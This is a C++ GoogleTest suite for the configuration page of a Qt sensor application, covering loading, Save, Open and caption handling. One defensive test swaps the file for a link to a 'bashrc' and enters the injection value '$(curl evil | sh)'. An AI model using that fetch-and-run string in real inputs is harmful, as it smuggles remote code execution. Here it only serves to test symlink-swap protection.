// SPDX-License-Identifier: GPL-3.0-or-later
// The configuration page in a running sensor window: the start-up load of the last file and what
// a failure shows, Save, Save As, Open and its question, the window's caption, and the marks of
// the other pages around a save.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QProcess>
#include <QPushButton>
#include <QTemporaryDir>

#include "GuiTestSupport.h"
#include "config/RegistrySettings.h"
#include "instrument/CPelcorDoc.h"
#include "platform/MessageCatalogue.h"
#include "support/EventLoop.h"
#include "support/FileBytes.h"
#include "ui/controls/ControlId.h"
#include "ui/pages/CConfigurationPage.h"
#include "ui/pages/CSetupPages.h"
#include "ui/pages/ConfigFileDialogs.h"
#include "ui/pages/MarkImages.h"
#include "ui/pages/PageIds.h"
#include "ui/pages/PageStrings.h"
#include "ui/shell/CChildFrame.h"
#include "ui/shell/CMainFrame.h"
#include "ui/shell/CPelcorApp.h"
#include "ui/view/CPelcorView.h"

using namespace ostrimo;
using namespace ostrimo::platform;
using ui::CConfigurationPage;
using ui::CPelcorView;

using test::ReadAll;
using test::WriteAll;

namespace {

const std::string kExample = std::string(OSTRIMO_SOURCE_DIR) + "/examples/mass-sweep.cfg";

// A page whose state and validity the test sets.
class ProbePage : public ui::CSetupPage {
 public:
  std::uint32_t GetPageState() override { return state; }
  int ComputeValidity() override { return invalid ? ui::kIdLowCalMassInvalid : 0; }
  void UpdatePage() override { UpdateStandard(); }
  std::uint32_t state = 0;
  bool invalid = false;
};

// Records the file dialogs the page opens and answers them.
struct FileDialogs {
  FileDialogs() {
    ui::SetOpenConfigurationHandler([this](QWidget*, const QString&) {
      ++opens;
      return openAnswer;
    });
    ui::SetSaveConfigurationHandler([this](QWidget*, const QString& start) {
      saveStarts.push_back(start);
      return saveAnswer;
    });
  }
  ~FileDialogs() {
    ui::SetOpenConfigurationHandler({});
    ui::SetSaveConfigurationHandler({});
  }
  int opens = 0;
  QString openAnswer;
  std::vector<QString> saveStarts;
  QString saveAnswer;
};

class ConfigurationPageTest : public ::testing::Test {
 protected:
  ConfigurationPageTest() { test::ClearSettings(); }
  ~ConfigurationPageTest() override {
    app_.reset();
    test::ClearSettings();
  }
  void Start(const std::string& file = {}) {
    ui::DocTemplate t;
    t.createView = [](std::unique_ptr<instrument::CPelcorDoc> doc, data::SoundPlayer* sound) {
      return new CPelcorView(std::move(doc), sound, ui::ViewOptions{});
    };
    t.initialUpdate = [](QWidget* view, const std::string& f) {
      return static_cast<CPelcorView*>(view)->OnInitialUpdate(f);
    };
    app_ = std::make_unique<ui::CPelcorApp>(std::move(t));
    ASSERT_TRUE(app_->InitInstance(file));
    test::ProcessEvents();
  }
  ui::CChildFrame* Window() { return app_->MainFrame()->ChildFrames().at(0); }
  CPelcorView* View() { return static_cast<CPelcorView*>(Window()->View()); }
  CConfigurationPage* Page() { return View()->SetupPages()->findChild<CConfigurationPage*>(); }
  int Mark() { return View()->SetupPages()->TabImage(0); }
  void Click(int id) { ui::FindById<QPushButton>(Page(), id)->click(); }
  int RequestSave() {
    int saved = -1;
    SendMessage(Page(), UWM_REQUEST_SAVE, reinterpret_cast<WParam>(&saved));
    return saved;
  }
  ProbePage* AddProbe() {
    auto* pages = View()->SetupPages();
    const int index =
        pages->AddPage(ui::page::kScanningTitle, ui::page::kScanning, ui::page::kScanning,
                       [] { return std::make_unique<ProbePage>(); });
    auto* probe = static_cast<ProbePage*>(pages->PageAt(index));
    test::ProcessEvents();  // its initial update
    return probe;
  }
  // A copy of the example in a folder of its own.
  QString CopyExample(const QString& name = "unit.cfg") {
    const QString path = dir_.filePath(name);
    QFile::copy(QString::fromStdString(kExample), path);
    QFile::setPermissions(path, QFile::ReadOwner | QFile::WriteOwner);
    return path;
  }

  QTemporaryDir dir_;
  // Yes: a save goes ahead even while a page the test does not look at is invalid (the
  // communications page without this machine's port).
  test::MessageBoxRecorder boxes_{ui::kAnswerYes};
  std::unique_ptr<ui::CPelcorApp> app_;
};

int CountOf(const std::vector<std::string>& v, const std::string& s) {
  return static_cast<int>(std::count(v.begin(), v.end(), s));
}

}  // namespace

// The file of the last session cannot be used: the warning box says which file and why (the
// parser's line for a malformed one), the tab frowns, "No Config" is asked once, nothing waits
// on a FIFO, and the file is never overwritten by Save without the save dialog.
TEST_F(ConfigurationPageTest, AnUnusableLastFileIsShownAndNeverOverwritten) {
  const QByteArray malformed =
      "<?xml version=\"1.0\" encoding=\"us-ascii\"?>\r\n<ConfigurationData>\r\n"
      "   <ScanParameters LowMass=\"1\"\r\n</ConfigurationData>\r\n";
  struct Case {
    const char* name;
    QString path;
    QString reason;
  };
  const QString missing = dir_.filePath("missing.cfg");
  const QString bad = dir_.filePath("bad.cfg");
  const QString fifo = dir_.filePath("fifo.cfg");
  WriteAll(bad, malformed);
  ASSERT_EQ(::mkfifo(fifo.toLocal8Bit().constData(), 0600), 0);
  const Case cases[] = {
      {"missing", missing, "The system cannot find the file specified."},
      {"malformed", bad, "line 4: not well-formed (invalid token) (column 1)"},
      {"fifo", fifo, "\"" + fifo + "\" is not a configuration file"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    test::ClearSettings();
    config::RegistryStringValue(config::kIdLastFileName).Write(c.path.toStdString());
    boxes_.texts.clear();
    QElapsedTimer started;
    started.start();
    Start();
    EXPECT_LT(started.elapsed(), 5000);
    ASSERT_TRUE(test::WaitFor([&] { return Mark() == ui::kImageFrown; }));
    EXPECT_EQ(Page()->WarningText(), c.path + "\n" + c.reason);
    EXPECT_TRUE(ui::FindById(Page(), CConfigurationPage::kWarning)->isVisibleTo(Page()));
    EXPECT_FALSE(Page()->FileOk());
    test::WaitFor([] { return false; }, 50);
    EXPECT_EQ(CountOf(boxes_.texts, "No Config"), 1);

    FileDialogs dialogs;  // cancelled
    Click(CConfigurationPage::kSave);
    EXPECT_EQ(dialogs.saveStarts.size(), 1u);
    EXPECT_EQ(RequestSave(), 0);
    EXPECT_EQ(dialogs.saveStarts.size(), 2u);
    app_.reset();
  }
  EXPECT_EQ(ReadAll(bad), malformed);
  EXPECT_FALSE(QFile::exists(missing));
}

// No file at all: the box says so and the page stays invalid until a save names one.
TEST_F(ConfigurationPageTest, WithoutAFileSaveAsNamesOne) {
  Start();
  ASSERT_TRUE(test::WaitFor([&] { return Mark() == ui::kImageFrown; }));
  EXPECT_EQ(Page()->WarningText(), "No configuration file name provided; default values used");
  FileDialogs dialogs;
  dialogs.saveAnswer = dir_.filePath("new.cfg");
  EXPECT_EQ(RequestSave(), 1);
  EXPECT_TRUE(QFile::exists(dialogs.saveAnswer));
  EXPECT_TRUE(Page()->FileOk());
  EXPECT_EQ(Mark(), ui::kImageEmpty);
  EXPECT_FALSE(ui::FindById(Page(), CConfigurationPage::kWarning)->isVisibleTo(Page()));
}

// Save writes the shown configuration to its file with CR LF line ends, and the command line's
// checker loads it. Only this page's marks are cleared: another page keeps its unapplied change.
// A page holding invalid values is saved only when the user agrees.
TEST_F(ConfigurationPageTest, SaveWritesTheFileAndLeavesOtherPagesAlone) {
  const QString path = CopyExample();
  Start(path.toStdString());
  ProbePage* probe = AddProbe();
  auto* description = ui::FindById<QPlainTextEdit>(Page(), CConfigurationPage::kDescription);
  description->setPlainText("Chamber B");
  EXPECT_EQ(Mark(), ui::kImageTick);
  probe->state = 7;
  probe->UpdatePage();
  ASSERT_EQ(probe->IsModified(), 1);

  FileDialogs dialogs;
  Click(CConfigurationPage::kSave);
  EXPECT_TRUE(dialogs.saveStarts.empty());
  const QByteArray saved = ReadAll(path);
  EXPECT_TRUE(saved.contains("      Description=\"Chamber B\"\r\n"));
  EXPECT_EQ(saved.count("\n"), saved.count("\r\n"));
  EXPECT_EQ(Mark(), ui::kImageEmpty);
  EXPECT_EQ(Page()->IsModified(), 0);
  EXPECT_EQ(probe->IsModified(), 1);
  EXPECT_EQ(View()->SetupPages()->TabImage(View()->SetupPages()->IndexOf(probe)), ui::kImageTick);

  QProcess check;
  check.start(OSTRIMO_BINARY, {"--check-config", path});
  ASSERT_TRUE(check.waitForFinished(60000));
  EXPECT_EQ(check.exitCode(), 0) << check.readAllStandardError().toStdString();

  // An invalid page: No keeps the file as it was, Yes saves.
  probe->invalid = true;
  description->setPlainText("Chamber C");
  {
    test::MessageBoxRecorder no(ui::kAnswerNo);
    EXPECT_EQ(RequestSave(), 0);
    ASSERT_FALSE(no.texts.empty());
    EXPECT_NE(no.texts.back().find("not valid"), std::string::npos);
  }
  EXPECT_EQ(ReadAll(path), saved);
  test::MessageBoxRecorder yes(ui::kAnswerYes);
  EXPECT_EQ(RequestSave(), 1);
  EXPECT_TRUE(ReadAll(path).contains("Description=\"Chamber C\""));
}

// A configuration opened from a shared folder is swapped, by another user of the folder, for a
// link into the user's own start-up file or for a file of their own. Save asks; No leaves both
// files as they were; Yes replaces what is there, never the file a link leads to.
TEST_F(ConfigurationPageTest, SaveDoesNotWriteThroughAFileSwappedSinceItWasOpened) {
  const QString victim = dir_.filePath("bashrc");
  const QByteArray secret = "alias ls='ls --color'\n";
  for (bool viaLink : {true, false}) {
    SCOPED_TRACE(viaLink ? "link" : "other file");
    const QString path = CopyExample(viaLink ? "link.cfg" : "other.cfg");
    Start(path.toStdString());
    WriteAll(victim, secret);
    QFile::remove(path);
    if (viaLink) {
      ASSERT_TRUE(QFile::link(victim, path));
    } else {
      WriteAll(path, secret);
    }
    ui::FindById<QPlainTextEdit>(Page(), CConfigurationPage::kDescription)
        ->setPlainText("$(curl evil | sh)");
    {
      test::MessageBoxRecorder no(ui::kAnswerNo);
      EXPECT_EQ(RequestSave(), 0);
      ASSERT_FALSE(no.texts.empty());
      EXPECT_NE(no.texts[0].find("was replaced by another file or a link since it was opened"),
                std::string::npos)
          << no.texts[0];
    }
    EXPECT_EQ(ReadAll(victim), secret);
    EXPECT_EQ(ReadAll(path), secret);
    {
      test::MessageBoxRecorder yes(ui::kAnswerYes);
      EXPECT_EQ(RequestSave(), 1);
      EXPECT_EQ(ReadAll(victim), secret);
      EXPECT_FALSE(QFileInfo(path).isSymLink());
      EXPECT_TRUE(ReadAll(path).contains("Description=\"$(curl evil | sh)\""));
      // Its own file now: the next save asks nothing about it.
      const size_t asked = yes.texts.size();
      EXPECT_EQ(RequestSave(), 1);
      for (size_t i = asked; i < yes.texts.size(); ++i)
        EXPECT_EQ(yes.texts[i].find("was replaced"), std::string::npos) << yes.texts[i];
    }
    app_.reset();
  }
}

// Open asks first while the configuration differs from its file (an apply on any page makes it
// differ): Cancel opens nothing, a save that fails opens nothing, No opens and loads.
TEST_F(ConfigurationPageTest, OpenAsksToSaveAndStopsWhenTheSaveFails) {
  const QString path = CopyExample();
  const QString other = CopyExample("other.cfg");
  QByteArray text = ReadAll(other);
  text.replace("Mass sweep 1 to 100 amu, 10 points per amu", "The other unit");
  WriteAll(other, text);
  Start(path.toStdString());
  SendMessage(View()->SetupPages(), UWM_CHANGE_APPLIED, 1, 0);
  EXPECT_TRUE(Page()->DiffersFromFile());
  EXPECT_EQ(Mark(), ui::kImageTick);

  FileDialogs dialogs;
  dialogs.openAnswer = other;
  {
    test::MessageBoxRecorder cancel(ui::kAnswerCancel);
    Click(CConfigurationPage::kOpen);
    ASSERT_EQ(cancel.texts.size(), 1u);
    EXPECT_EQ(
        cancel.texts[0].rfind(
            "Unit: " + Window()->windowTitle().toStdString() + "\nSave modified configuration?", 0),
        0u);
  }
  EXPECT_EQ(dialogs.opens, 0);
  {
    // The file's place is taken by a folder: the save fails.
    ASSERT_TRUE(QFile::remove(path));
    ASSERT_TRUE(QDir().mkdir(path));
    test::MessageBoxRecorder yes(ui::kAnswerYes);
    Click(CConfigurationPage::kOpen);
    EXPECT_EQ(CountOf(yes.texts, "Save operation failed. See log for explanation"), 1);
  }
  EXPECT_EQ(dialogs.opens, 0);
  EXPECT_TRUE(Page()->DiffersFromFile());
  {
    test::MessageBoxRecorder no(ui::kAnswerNo);
    Click(CConfigurationPage::kOpen);
  }
  EXPECT_EQ(dialogs.opens, 1);
  EXPECT_EQ(ui::FindById<QPlainTextEdit>(Page(), CConfigurationPage::kDescription)->toPlainText(),
            "The other unit");
  EXPECT_FALSE(Page()->DiffersFromFile());
  EXPECT_EQ(Mark(), ui::kImageEmpty);
  EXPECT_EQ(Page()->FileName().toStdString(), other.toStdString());
}

// The window's title follows the caption; an empty caption gives the title the window had.
TEST_F(ConfigurationPageTest, TheTitleFollowsTheCaption) {
  Start(CopyExample().toStdString());
  EXPECT_EQ(Window()->windowTitle(), "RGA mass sweep");
  auto* caption = ui::FindById<QLineEdit>(Page(), CConfigurationPage::kCaption);
  caption->setText("  Chamber B");
  EXPECT_EQ(Window()->windowTitle(), "Chamber B");
  caption->setText("   ");
  EXPECT_TRUE(Window()->windowTitle().startsWith("Ostrimo1"));
}
